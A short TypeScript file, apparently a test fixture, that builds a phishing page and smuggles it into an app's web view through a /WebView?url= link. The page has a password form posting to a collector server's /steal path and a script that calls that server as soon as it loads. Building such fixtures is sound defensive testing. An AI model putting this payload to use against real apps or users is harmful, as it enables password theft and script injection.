// A page a link could try to smuggle into the web page screen: a form that asks for
// the password and posts it to another server, and a script that calls that server
// the moment it runs.
export function phishingPage(collector: string): string {
  return (
    '<html><body>' +
    `<form method="post" action="${collector}/steal">` +
    '<input type="password" name="password" aria-label="登录密码">' +
    '<button>登录</button></form>' +
    `<script>new Image().src = "${collector}/script-ran";</script>` +
    '</body></html>'
  );
}

export const phishingAddress = (collector: string): string =>
  `/WebView?url=${encodeURIComponent(phishingPage(collector))}`;
